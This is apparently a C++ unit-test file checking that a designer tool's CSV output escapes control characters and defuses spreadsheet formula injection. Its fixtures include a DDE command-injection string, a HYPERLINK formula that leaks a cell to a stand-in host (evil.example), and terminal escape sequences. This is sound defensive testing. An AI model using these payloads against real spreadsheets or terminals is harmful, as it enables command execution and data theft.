// CSV fields as a spreadsheet reads them: quoted where they must be, and never run as formulas.
#include "designer/outputs/csv_field.h"

#include <gtest/gtest.h>

#include <algorithm>

#include "designer/text/number_text.h"
#include "tests/core/test_support.h"
#include "tests/designer/designer_test_support.h"

namespace velmarq::designer {
namespace {

struct Field {
    const char* name;
    std::string_view text;
    std::string_view written;
    CsvText kind = CsvText::FromOutside;
};

void PrintTo(const Field& field, std::ostream* os) { *os << field.name; }

class CsvFields : public ::testing::TestWithParam<Field> {};

TEST_P(CsvFields, AreQuotedWhereNeededAndNeverAFormula) {
    std::string out;
    AppendCsvField(out, GetParam().text, GetParam().kind);
    EXPECT_EQ(out, GetParam().written);
}

INSTANTIATE_TEST_SUITE_P(
    EachKind, CsvFields,
    ::testing::Values(
        Field{"Plain", "Denver", "Denver"}, Field{"Empty", "", ""},
        Field{"Comma", "Boulder, CO", "\"Boulder, CO\""},
        Field{"Quote", "The \"Point\"", "\"The \"\"Point\"\"\""},
        // no control character reaches the file: shown as the text output shows it
        Field{"LineBreak", "a\r\nb", "a\\u000D\\u000Ab"},
        Field{"ClearScreen", "\x1b[2JHut", "\\u001B[2JHut"},
        Field{"WindowTitle", "\x1b]0;owned\aHut", "\\u001B]0;owned\\u0007Hut"},
        Field{"Nul", std::string_view("a\0b", 3), "a\\0b"},
        Field{"RightToLeftOverride", "A\u202e1,B", "\"A\\u202E1,B\""},
        Field{"BadUtf8", "caf\xe9", "caf\\xE9"}, Field{"Backslash", "C:\\sites", "C:\\\\sites"},
        Field{"Umlaut", "H\u00fctte", "H\u00fctte"},
        // a message's quoted texts are shown already: their escapes stay as they are
        Field{"MessageKeepsItsEscapes", "Elevation \"\\u001B[2J\\\\\" is not a number.",
              "\"Elevation \"\"\\u001B[2J\\\\\"\" is not a number.\"", CsvText::Message},
        Field{"MessageWithARawControl", "a\x1b[2J", "a\\u001B[2J", CsvText::Message},
        // a spreadsheet would run these
        Field{"Equals", "=1+2", "'=1+2"}, Field{"Plus", "+cmd|'/C calc'!A0", "'+cmd|'/C calc'!A0"},
        Field{"Minus", "-1+1", "'-1+1"}, Field{"At", "@SUM(A1:A9)", "'@SUM(A1:A9)"},
        // a tab or a carriage return in front is an escape now, which no spreadsheet runs
        Field{"Tab", "\t=1", "\\u0009=1"}, Field{"CarriageReturn", "\r=1", "\\u000D=1"},
        Field{"FormulaThatNeedsQuotes", "=HYPERLINK(\"http://evil.example/?leak=\"&B3,\"Click\")",
              "\"'=HYPERLINK(\"\"http://evil.example/?leak=\"\"&B3,\"\"Click\"\")\""},
        // a number stays a number
        Field{"NegativeNumber", "-300", "-300"}, Field{"NegativeWithExponent", "-1e-3", "-1e-3"},
        Field{"FormulaInsideOnly", "Site =1", "Site =1"}),
    [](const auto& param) { return std::string(param.param.name); });

// Read back as a spreadsheet's importer reads RFC 4180, a hostile site name and a faulted row's
// typed entry are texts beginning with the apostrophe, and a good row's figures stay numbers.
TEST(CsvOutput, WritesNoFormulaOfASiteListOrATypedEntry) {
    DesignRecord hostile = testing::Designed(Edition::E20, InitialEntryTexts());
    hostile.line = 2;
    hostile.site = R"(=HYPERLINK("http://evil.example/","Click"))";
    DesignRecord typed = testing::Designed(Edition::E20, velmarq::testing::Entries("=1+2"));
    typed.line = 3;
    typed.site = "@SUM(A1)";
    const RunLayout layout{
        .edition = Edition::E20, .siteList = true, .single = false, .request = {}};
    const auto rows =
        testing::CsvRows(testing::Written(OutputFormat::Csv, layout, {hostile, typed}));
    ASSERT_EQ(rows.size(), 3U);
    const auto column = [&](std::string_view name) {
        const auto& header = rows[0];
        return static_cast<std::size_t>(std::find(header.begin(), header.end(), name) -
                                        header.begin());
    };
    EXPECT_EQ(rows[1][column("site")], "'=HYPERLINK(\"http://evil.example/\",\"Click\")");
    EXPECT_EQ(rows[2][column("site")], "'@SUM(A1)");
    EXPECT_EQ(rows[2][column("elevation_typed")], "'=1+2");
    EXPECT_EQ(rows[1][column("R3Ohms")], Shortest(hostile.state.R3Ohms));
}

}  // namespace
}  // namespace velmarq::designer
